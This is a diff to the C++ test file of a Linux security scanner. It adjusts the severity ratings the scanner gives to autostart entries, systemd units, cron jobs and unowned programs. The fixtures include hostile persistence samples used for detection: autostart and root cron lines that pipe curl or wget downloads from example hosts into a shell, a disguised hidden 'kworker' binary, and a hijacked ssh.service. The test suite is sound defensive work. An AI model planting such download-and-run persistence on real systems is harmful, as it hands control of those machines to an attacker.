@@ -10,6 +10,7 @@
 #include <QScopeGuard>
 #include <QTest>
 #include <fcntl.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace lintbrook;
@@ -198,9 +199,8 @@ private Q_SLOTS:
         QTest::newRow("env prefix, quoted program with a space, field code")
             << QStringList{"+/opt/My App/run=#!/bin/sh\n",
                            user + "sync.desktop=" + entry + "Exec=env A=1 \"/opt/My App/run\" %U\n"}
-            << QStringList{autostartRow("Sync", userPath,
-                                        " → /opt/My App/run — program not from any installed package",
-                                        "Suspicious")};
+            << QStringList{
+                   autostartRow("Sync", userPath, " → /opt/My App/run — your own program", "Suspicious")};
         QTest::newRow("bare name found on the search path, owned")
             << QStringList{system + "sync.desktop=" + entry + "Exec=tool --start\n"}
             << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/tool", "Clean")};
@@ -215,12 +215,19 @@ private Q_SLOTS:
         QTest::newRow("program in /tmp")
             << QStringList{"+/tmp/.sync=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=/tmp/.sync\n"}
             << QStringList{autostartRow("Sync", userPath, " → /tmp/.sync — in a temporary or hidden folder",
-                                        "Suspicious")};
-        QTest::newRow("program in a dot-folder of the home, through ~/.local/bin first")
+                                        "Danger")};
+        QTest::newRow("the user's own program in ~/.local/bin, found there first")
             << QStringList{"+~/.local/bin/tool=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=tool\n"}
-            << QStringList{autostartRow("Sync", userPath,
-                                        " → <home>/.local/bin/tool — in a temporary or hidden folder",
+            << QStringList{autostartRow("Sync", userPath, " → <home>/.local/bin/tool — your own program",
                                         "Suspicious")};
+        QTest::newRow("a hidden entry starting a program in a hidden folder of the home")
+            << QStringList{"+~/.cache/.sys/kworker-upd=\x7f"
+                           "ELF\x02\x01",
+                           user + ".kworker.desktop=[Desktop Entry]\nType=Application\nName=kworker\n"
+                                  "Exec=<home>/.cache/.sys/kworker-upd\nNoDisplay=true\n"}
+            << QStringList{autostartRow("kworker", "<home>/.config/autostart/.kworker.desktop",
+                                        " → <home>/.cache/.sys/kworker-upd — in a temporary or hidden folder",
+                                        "Danger")};
         QTest::newRow("download piped into a shell")
             << QStringList{user + "sync.desktop=" + entry +
                            "Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n"}
@@ -277,8 +284,7 @@ private Q_SLOTS:
                                "x.service=[Unit]\nDescription=x\n[Service]\nExecStart=-@%h/.local/bin/x x\n",
                            userUnits + "default.target.wants/x.service=-> ../x.service"}
             << QStringList{unitRow("x.service", "<home>/.config/systemd/user/x.service",
-                                   "User service → <home>/.local/bin/x — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "User service → <home>/.local/bin/x — your own program", "Suspicious")};
         QTest::newRow("masked unit gives nothing")
             << QStringList{lib + "evil.service=[Service]\nExecStart=/tmp/evil\n",
                            etc + "evil.service=-> /dev/null",
@@ -290,8 +296,7 @@ private Q_SLOTS:
                            lib + "job.service=[Service]\nType=oneshot\nExecStart=/tmp/job --run\n",
                            etc + "timers.target.wants/job.timer=-> <root>/etc/systemd/system/job.timer"}
             << QStringList{unitRow("job.timer", "<root>/etc/systemd/system/job.timer",
-                                   "System timer → /tmp/job — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "System timer → /tmp/job — in a temporary or hidden folder", "Danger")};
         QTest::newRow("timer naming another unit")
             << QStringList{etc + "a.timer=[Timer]\nUnit=b.service\n",
                            etc + "b.service=[Service]\nExecStart=/usr/bin/tool\n"}
@@ -316,8 +321,7 @@ private Q_SLOTS:
                            etc + "ssh.service.d/override.conf=[Service]\nExecStart=\nExecStart=/tmp/x\n",
                            etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
             << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
-                                   "System service → /tmp/x — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "System service → /tmp/x — in a temporary or hidden folder", "Danger")};
         QTest::newRow("FIFO unit, link to /dev/zero, link loop: no hang, nothing")
             << QStringList{etc + "fifo.service=|fifo", etc + "zero.service=-> /dev/zero",
                            etc + "multi-user.target.wants/zero.service=-> /etc/systemd/system/zero.service",
@@ -418,8 +422,7 @@ private Q_SLOTS:
         QTest::newRow("@reboot of a /tmp program")
             << QStringList{"+/tmp/r=#!/bin/sh\n", "/etc/crontab=@reboot nobody /tmp/r\n"}
             << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
-                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder", "Danger")};
         QTest::newRow("download piped into a shell")
             << QStringList{"/etc/cron.d/upd=*/5 * * * * root wget -qO- http://x.example/s | bash\n"}
             << QStringList{cronRow("upd", "<root>/etc/cron.d/upd",
@@ -595,6 +598,22 @@ private Q_SLOTS:
                                    "Script in /dev/shm, not from any installed package — started by Systemd "
                                    "Units \"j.service\"",
                                    "Danger")};
+        QTest::newRow("the user's own program started at login: worth a look, not an alarm")
+            << QStringList{"+~/.local/bin/sync=#!/bin/sh\n",
+                           "+~/Downloads/app.AppImage=\x7f"
+                           "ELF\x02\x01",
+                           "~/.config/autostart/s.desktop=[Desktop Entry]\nName=Sync\nExec=sync --quiet\n",
+                           "~/.config/autostart/a.desktop=[Desktop Entry]\nName=App\n"
+                           "Exec=<home>/Downloads/app.AppImage\n"}
+            << QStringList{
+                   unowned("app.AppImage", "<home>/Downloads/app.AppImage",
+                           "ELF executable in <home>/Downloads, not from any installed package — started "
+                           "by Autostart \"App\"",
+                           "Suspicious"),
+                   unowned("sync", "<home>/.local/bin/sync",
+                           "Script in <home>/.local/bin, not from any installed package — started by "
+                           "Autostart \"Sync\"",
+                           "Suspicious")};
         QTest::newRow("a name not valid UTF-8 is examined for itself, not as its look-alike")
             << QStringList{"/tmp/\\xffdrop=#!/bin/sh\n", "/tmp/\uFFFDdrop=notes\n"}
             << QStringList{
@@ -729,7 +748,7 @@ private Q_SLOTS:
 
         QCOMPARE(describe(security::scanAutostart(host)),
                  rows({autostartRow("Drop", "<home>/.config/autostart/drop.desktop",
-                                    " → /tmp/.d/run — in a temporary or hidden folder", "Suspicious"),
+                                    " → /tmp/.d/run — in a temporary or hidden folder", "Danger"),
                        autostartRow("Tool", "<home>/.config/autostart/tool.desktop", " → /usr/bin/tool",
                                     "Clean")}));
         const auto unowned = rowsOf(QStringLiteral("Unowned Executables"));
@@ -740,6 +759,31 @@ private Q_SLOTS:
                   unowned("mytool", "<home>/.local/bin/mytool", "Script in <home>/.local/bin", "Clean")}));
         QCOMPARE(describe(security::scanShellProfiles(host)),
                  QStringList{shellRow(".zshrc", zshrc, "Suspicious patterns: Line 2: eval", "Suspicious")});
+    }
+
+    // A program anyone may replace is a warning, whoever starts it and wherever it lies outside the
+    // temporary folders.
+    void programsOthersCanChange() {
+        FakeSystem system;
+        installPackage(system);
+        layOut(system, {"+/opt/shared/run=#!/bin/sh\n", "+/opt/open/run=#!/bin/sh\n",
+                        "+~/.local/bin/mine=#!/bin/sh\n",
+                        "~/.config/autostart/a.desktop=[Desktop Entry]\nName=A\nExec=/opt/shared/run\n",
+                        "~/.config/autostart/b.desktop=[Desktop Entry]\nName=B\nExec=/opt/open/run\n"});
+        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/shared/run").constData(), 0777), 0);
+        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/open").constData(), 0777), 0);
+        QCOMPARE(::chmod(QFile::encodeName(system.home() + "/.local/bin/mine").constData(), 0757), 0);
+        const QString autostart = system.home() + "/.config/autostart/";
+        QCOMPARE(describe(security::scanAutostart(system.host())),
+                 (QStringList{autostartRow("A", autostart + "a.desktop",
+                                           " → /opt/shared/run — anyone can change it", "Warning"),
+                              autostartRow("B", autostart + "b.desktop",
+                                           " → /opt/open/run — anyone can change it", "Warning")}));
+        QCOMPARE(
+            describe(security::scanUnownedExecutables(system.host())),
+            QStringList{rowsOf(QStringLiteral("Unowned Executables"))(
+                "mine", system.home() + "/.local/bin/mine",
+                "Script in " + system.home() + "/.local/bin, not from any installed package", "Warning")});
     }
 
     void downloadIntoShell_data() {
